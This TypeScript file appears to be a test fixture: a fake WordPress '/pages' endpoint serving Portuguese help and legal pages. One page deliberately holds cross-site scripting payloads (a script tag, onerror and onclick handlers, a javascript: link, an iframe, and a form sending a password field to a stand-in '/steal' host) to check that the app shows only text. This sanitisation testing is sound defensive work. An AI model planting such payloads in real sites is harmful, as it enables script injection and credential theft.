import type { FastifyInstance } from "fastify";
import { requireCmsCredentials } from "../auth_checks";
import type { FakeBackendContext } from "../context";
import { perContext } from "../main_api/per_context";
import { text, type Query } from "./query";

/**
 * The slug whose page carries what a compromised or careless editor could put in a page: a script, an
 * event attribute, a frame, a "javascript:" link and a form. The application must show its text only.
 */
export const HOSTILE_PAGE_SLUG = "duvidas-frequentes";

/** The text pages of the content server, by slug, as their editors wrote them. */
export const PAGE_TEXTS: Readonly<Record<string, string>> = {
  [HOSTILE_PAGE_SLUG]: [
    "<h2>Dúvidas frequentes</h2>",
    "<p><strong>Como leio uma edição?</strong> Abra a edição e toque em Ler.</p>",
    '<p><img src="x" alt="" onerror="window.__hostile = (window.__hostile || 0) + 1"> Leia sem conexão baixando a edição.</p>',
    "<script>window.__hostile = (window.__hostile || 0) + 1;</script>",
    '<iframe src="https://example.test/frame"></iframe>',
    '<p><a href="javascript:window.__hostile=1">Clique aqui</a> ou <a href="https://example.test/ajuda">veja a ajuda</a>.</p>',
    '<form action="https://example.test/steal"><input name="senha"><button>Enviar</button></form>',
    '<p onclick="window.__hostile=1">Fale conosco pelo <a href="mailto:ajuda@example.test">e-mail</a>.</p>',
  ].join("\n"),
  "politica-de-privacidade":
    "<h2>Política de privacidade</h2>\n<p>Guardamos no aparelho apenas o que a leitura precisa.</p>",
  "termos-de-uso": "<h2>Termos de uso</h2>\n<p>Ao usar o aplicativo você aceita estes termos.</p>",
  "termos-de-uso-apple-store":
    "<h2>Termos de uso</h2>\n<p>Termos de uso para quem entra com a conta Apple.</p>",
};

/** A forced answer of "/pages"; "normal" answers the pages above. */
export type PagesAnswer = "normal" | { status: number; body?: unknown };

export class FakePages {
  answer: PagesAnswer = "normal";
}

export const fakePages = perContext(() => new FakePages());

/**
 * GET "/pages" by "slug", as WordPress answers it: a list with the page, reduced to the fields asked for
 * ("content" holds "rendered"), and an empty list for a slug that names no page.
 */
export async function registerPageRoutes(app: FastifyInstance, context: FakeBackendContext): Promise<void> {
  const state = fakePages(context);
  app.get("/pages", { preHandler: requireCmsCredentials(context) }, async (request, reply) => {
    const answer = state.answer;
    if (answer !== "normal") return reply.code(answer.status).send(answer.body ?? []);
    const query = request.query as Query;
    const slug = text(query, "slug") ?? "";
    const rendered = PAGE_TEXTS[slug];
    if (rendered === undefined) return [];
    const page: Record<string, unknown> = {
      id: 100 + Object.keys(PAGE_TEXTS).indexOf(slug),
      slug,
      content: { rendered: `${rendered}\n`, protected: false },
    };
    const fields = (text(query, "_fields") ?? "").split(",").filter(Boolean);
    if (fields.length === 0) return [page];
    return [Object.fromEntries(Object.entries(page).filter(([key]) => fields.includes(key)))];
  });
}
